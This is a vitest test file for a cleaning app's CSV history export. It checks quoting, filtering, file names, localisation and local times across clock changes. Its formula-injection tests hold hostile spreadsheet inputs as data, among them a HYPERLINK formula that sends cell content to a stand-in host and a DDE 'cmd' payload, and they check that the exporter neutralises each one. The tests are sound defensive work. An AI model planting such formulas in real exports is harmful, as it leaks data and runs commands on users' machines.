/*
 * Exports a history from a migrated test database and reads the CSV back, checking quoting,
 * formula prefixes, filtering, order, file names and local times. Most tests insert cleanings by
 * SQL, which fixes the stored texts and durations; the tests of clock changes go through the
 * cleaning store instead, so that it does the stamping. Both ways need the room to be added first.
 * `Date` is frozen at 23 December 2026, which is where the day in each file name comes from.
 */
import { afterEach, beforeEach, describe, expect, it, vi } from 'vitest';
import { TestServices } from '../../testing/test-services';
import { Cleaning } from '../cleaning/cleaning';
import { AreaFormData } from '../rooms/area-form-data';
import { readCsv } from '../../testing/read-csv';
import { HistoryExportProvider } from './history-export-provider';

const BOM = '\uFEFF';
const HEADER_EN = ['Room', 'Start', 'End', 'Cleaning time', 'Break time'];

describe('HistoryExportProvider', () => {
  let services: TestServices;

  // Reads the new room back as the last of `findAll`, so it relies on the list ending with the
  // room added latest.
  const addRoom = async (name: string) => {
    await services.areas.add(new AreaFormData({ type_id: 3, name, interval: 7, cleanliness: 60 }));
    const rooms = await services.areas.findAll();
    return rooms[rooms.length - 1];
  };

  /** A finished cleaning as the store leaves it, stored straight for exact figures. */
  const storeCleaning = (
    areaId: number,
    startedAt: string,
    endedAt: string,
    cleaning: number,
    pause: number,
    statusId = Cleaning.STATUS_COMPLETED,
  ) =>
    services.db.execute(
      'INSERT INTO cleanings (status_id, area_id, area_task_id, cleanliness_before,' +
        ' cleanliness_after, duration_cleaning, duration_break, duration, started_at, ended_at)' +
        ' VALUES (?, ?, ?, 50, 100, ?, ?, ?, ?, ?)',
      [statusId, areaId, areaId, cleaning, pause, cleaning + pause, startedAt, endedAt],
    );

  /** Starts a cleaning of the room at `from` and finishes it through the store at `to`. */
  const cleanThrough = async (areaName: string, from: Date, to: Date) => {
    // The faked date is moved before the cleaning is created and again before it is completed,
    // since those calls take their moments from it. The running cleaning is fetched anew in
    // between, as `start` changed what is stored.
    const area = (await services.areas.findActive()).find((room) => room.name === areaName)!;
    vi.setSystemTime(from);
    const created = await services.cleanings.create(area, (await area.getTasks())[0]);
    await services.cleanings.start(created!);
    const running = (await services.cleanings.findCurrent())!;
    vi.setSystemTime(to);
    await services.cleanings.complete(running);
  };

  // The byte order mark is checked on every export and then cut off, or it would stick to the
  // first header field and fail each comparison with `HEADER_EN`.
  const exportNow = async () => {
    const file = await services.graph.historyExport.export();
    expect(file.text.startsWith(BOM)).toBe(true);
    return { ...file, records: readCsv(file.text.slice(BOM.length)) };
  };

  beforeEach(async () => {
    // Only `Date` is faked: timers keep running, so asynchronous work that waits on one does not
    // hang.
    vi.useFakeTimers({ now: new Date(2026, 11, 23, 14, 7, 9), toFake: ['Date'] });
    services = new TestServices();
    await services.migrate();
  });

  afterEach(() => vi.useRealTimers());

  it('writes names with quotes, commas and line breaks so that a reader gets them back whole', async () => {
    const names = [
      'Kitchen',
      'Bath "blue"',
      'Hall, upstairs',
      'Two\r\nlines',
      'Line\nfeed',
      '"',
      ' spaced ',
      'Детская',
    ];
    // Rooms and cleanings are stored in step, so a later name has a higher cleaning id, and the
    // export sorts by that id downwards. The day is written with a fixed leading 0, which holds
    // for up to nine names.
    for (const [i, name] of names.entries()) {
      const room = await addRoom(name);
      await storeCleaning(
        room.id!,
        `2026-12-0${i + 1} 10:00:00`,
        `2026-12-0${i + 1} 10:30:00`,
        1500,
        300,
      );
    }

    const { records, rows } = await exportNow();

    expect(rows).toBe(names.length);
    expect(records[0]).toEqual(HEADER_EN);
    // Newest first, as the history lists them.
    expect(records.slice(1).map((record) => record[0])).toEqual([...names].reverse());
    // Five fields in every record show that no comma or line break inside a name was taken for a
    // separator.
    expect(records.every((record) => record.length === 5)).toBe(true);
    expect(records[1]).toEqual([
      'Детская',
      '2026-12-08 10:00:00',
      '2026-12-08 10:30:00',
      '00:25:00',
      '00:05:00',
    ]);
  });

  describe('a text a spreadsheet would run as a formula', () => {
    // The name as typed and the field as written: the quote goes in front, inside the quotes.
    const cases: { name: string; field: string }[] = [
      {
        name: '=HYPERLINK("http://x.test/?"&A2,"Kitchen")',
        field: `"'=HYPERLINK(""http://x.test/?""&A2,""Kitchen"")"`,
      },
      { name: "=cmd|' /C calc'!A0", field: `"'=cmd|' /C calc'!A0"` },
      { name: '+1', field: `"'+1"` },
      { name: '-2+3', field: `"'-2+3"` },
      { name: '@SUM(A1:A9)', field: `"'@SUM(A1:A9)"` },
      { name: '\t=1+1', field: `"'\t=1+1"` },
      { name: '\r\n=1+1', field: `"'\r\n=1+1"` },
      { name: '=1,2', field: `"'=1,2"` },
      // Only the first character counts.
      { name: 'Kitchen = 2', field: 'Kitchen = 2' },
      { name: ' =1+1', field: ' =1+1' },
      { name: 'Hall-2, upstairs', field: '"Hall-2, upstairs"' },
    ];

    it('is written with a quote in front, in the rows and in the header alike', async () => {
      for (const [i, { name }] of cases.entries()) {
        const room = await addRoom(name);
        const day = String(i + 1).padStart(2, '0');
        await storeCleaning(room.id!, `2026-12-${day} 10:00:00`, `2026-12-${day} 10:30:00`, 60, 0);
      }

      const { text, records } = await exportNow();

      const lines = text.slice(BOM.length).split('\r\n');
      const readBack = records.slice(1).map((record) => record[0]);
      // Quoting is written twice, in SQL for the rows and in `HistoryExportProvider.field` for the
      // header. Each case holds both to the same expected field, so a change to one alone fails
      // here.
      for (const [i, { name, field }] of cases.entries()) {
        expect(HistoryExportProvider.field(name)).toBe(field);
        // The line feed in front and the comma and date behind pin the field to the whole first
        // column; a bare search would also accept it inside a longer field.
        expect(text).toContain('\n' + field + ',2026-12-');
        // The reader gets the text back with its quote, as the spreadsheet shows it.
        const prefixed = field.startsWith(`"'`);
        // The case stored first is exported last: with 11 cases, case 0 is read back at index 10.
        expect(readBack[cases.length - 1 - i]).toBe(prefixed ? "'" + name : name);
      }
      // Splitting at CRLF is good enough for the header, which comes first; further down, the name
      // holding a CRLF breaks across two of these lines.
      expect(lines[0]).toBe(HEADER_EN.join(','));
    });

    it('is neutralised in the columns of the moments too', async () => {
      const room = await addRoom('Kitchen');
      // Stored straight, as the columns take whatever text they are given; the export passes it on
      // without parsing it as a date.
      await storeCleaning(room.id!, '=1+1', '@A1', 60, 0);

      const { records } = await exportNow();

      expect(records[1]).toEqual(['Kitchen', "'=1+1", "'@A1", '00:01:00', '00:00:00']);
    });
  });

  it('lists only finished cleanings, with a deleted room by its name, and durations past a day', async () => {
    const kept = await addRoom('Study');
    const gone = await addRoom('Old hall');
    await storeCleaning(kept.id!, '2026-12-01 08:00:00', '2026-12-01 09:05:03', 3903, 0);
    // 93 789 s are 26 × 3600 + 3 × 60 + 9, so the hours run past 24 instead of turning into a day.
    await storeCleaning(gone.id!, '2026-12-02 08:00:00', '2026-12-03 10:03:09', 93789, 0);
    await storeCleaning(kept.id!, '2026-12-04 08:00:00', '2026-12-04 08:10:00', 600, 0, 90);
    await storeCleaning(kept.id!, '2026-12-05 08:00:00', '2026-12-05 08:00:00', 0, 0, 10);
    // Removed only after its cleaning is stored; the export still has to find the name through its
    // join with the rooms.
    await services.areas.remove(gone);

    const { records } = await exportNow();

    expect(records.slice(1)).toEqual([
      ['Old hall', '2026-12-02 08:00:00', '2026-12-03 10:03:09', '26:03:09', '00:00:00'],
      ['Study', '2026-12-01 08:00:00', '2026-12-01 09:05:03', '01:05:03', '00:00:00'],
    ]);
  });

  it('narrowed to a room, writes that room’s finished cleanings alone, under a name that says the room', async () => {
    const kitchen = await addRoom('Kitchen');
    const bath = await addRoom('Bath "blue",\nupstairs');
    const hall = await addRoom('Hall');
    await storeCleaning(kitchen.id!, '2026-12-01 08:00:00', '2026-12-01 08:10:00', 600, 0);
    await storeCleaning(bath.id!, '2026-12-02 08:00:00', '2026-12-02 08:20:00', 900, 300);
    await storeCleaning(kitchen.id!, '2026-12-03 08:00:00', '2026-12-03 08:05:00', 300, 0);
    await storeCleaning(kitchen.id!, '2026-12-04 08:00:00', '2026-12-04 08:05:00', 300, 0, 90);
    await services.areas.remove(kitchen);
    // `undefined` leaves the date to its default, the faked now. The room object is used even
    // after its removal: its id narrows the query and its name goes into the file name.
    const exportOf = async (area: typeof kitchen) => {
      const file = await services.graph.historyExport.export(undefined, area);
      return { ...file, records: readCsv(file.text.slice(BOM.length)) };
    };

    const ofKitchen = await exportOf(kitchen);
    // Two of the kitchen's three cleanings: the one stored with status 90 is left out.
    expect(ofKitchen.rows).toBe(2);
    expect(ofKitchen.records.slice(1).map((record) => record.slice(0, 2))).toEqual([
      ['Kitchen', '2026-12-03 08:00:00'],
      ['Kitchen', '2026-12-01 08:00:00'],
    ]);
    expect(ofKitchen.name).toBe('Cleaning history Kitchen 2026-12-23.csv');

    const ofBath = await exportOf(bath);
    expect(ofBath.records.slice(1)).toEqual([
      [
        'Bath "blue",\nupstairs',
        '2026-12-02 08:00:00',
        '2026-12-02 08:20:00',
        '00:15:00',
        '00:05:00',
      ],
    ]);
    // The quotes are dropped and the line break becomes a blank, while the comma may stay. Inside
    // the file the name keeps all of them.
    expect(ofBath.name).toBe('Cleaning history Bath blue, upstairs 2026-12-23.csv');

    const ofHall = await exportOf(hall);
    // With no matching row the joined text is null, so the body must come from the count, or
    // "null" would be written under the header.
    expect([ofHall.rows, ofHall.records]).toEqual([0, [HEADER_EN]]);
    expect((await exportNow()).rows).toBe(3);
  });

  it('an empty history gives the header alone and says it has no rows', async () => {
    // The table is not empty: its one cleaning has status 90, so the filter, not a lack of rows,
    // gives the count of 0.
    await storeCleaning((await addRoom('Kitchen')).id!, '2026-12-01 08:00:00', '', 60, 0, 90);

    const { records, rows, name } = await exportNow();

    expect(rows).toBe(0);
    expect(records).toEqual([HEADER_EN]);
    expect(name).toBe('Cleaning history 2026-12-23.csv');
  });

  it('heads the columns and names the file in the display language', async () => {
    services.restart({ language: 'ru' });
    await services.migrate();

    const { records, name } = await exportNow();

    expect(records).toEqual([['Комната', 'Начало', 'Конец', 'Время уборки', 'Время перерывов']]);
    expect(name).toBe('История уборок 2026-12-23.csv');
  });

  // The local times the clock showed at each end of a cleaning through a change of the clock.
  // Under TZ=Europe/Berlin: 02:00 CET becomes 03:00 CEST on 29 March, 03:00 CEST becomes 02:00
  // CET on 25 October. `npm test` runs the suite in both zones.
  const zone = Intl.DateTimeFormat().resolvedOptions().timeZone;
  // The moments are given in UTC, so the true length is their plain difference: 20 and 30 minutes.
  // Berlin's clock shows 1 h 20 min for the first and an end before the start for the second, so a
  // length worked out from the stored local texts would fail.
  it.each([
    {
      change: 'to summer time',
      from: '2026-03-29T00:50:00Z',
      to: '2026-03-29T01:10:00Z',
      berlin: ['2026-03-29 01:50:00', '2026-03-29 03:10:00'],
      utc: ['2026-03-29 00:50:00', '2026-03-29 01:10:00'],
    },
    {
      change: 'back to winter time',
      from: '2026-10-25T00:40:00Z',
      to: '2026-10-25T01:10:00Z',
      berlin: ['2026-10-25 02:40:00', '2026-10-25 02:10:00'],
      utc: ['2026-10-25 00:40:00', '2026-10-25 01:10:00'],
    },
  ])(
    'a cleaning across the change $change shows the local clock at both ends and its true length',
    async ({ from, to, berlin, utc }) => {
      await addRoom('Kitchen');
      await cleanThrough('Kitchen', new Date(from), new Date(to));

      const { records } = await exportNow();

      // Put into the expected text without padding, so a new case needs a length of 10 to 59 whole
      // minutes.
      const minutes = (Date.parse(to) - Date.parse(from)) / 60_000;
      // In a zone other than these two the local times are not compared, but the length still is.
      const local = zone === 'Europe/Berlin' ? berlin : zone === 'UTC' ? utc : null;
      expect(records[1][3]).toBe(`00:${minutes}:00`);
      if (local) {
        expect(records[1].slice(1, 3)).toEqual(local);
      }
    },
  );
});
